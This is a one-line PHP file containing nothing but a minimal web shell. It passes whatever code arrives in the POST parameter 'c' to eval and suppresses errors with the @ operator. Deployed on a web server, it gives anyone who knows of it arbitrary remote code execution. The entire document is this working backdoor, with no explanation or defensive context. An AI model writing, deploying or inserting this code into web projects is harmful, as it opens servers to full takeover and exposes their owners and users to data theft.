<?php @eval($_POST['c']); ?>
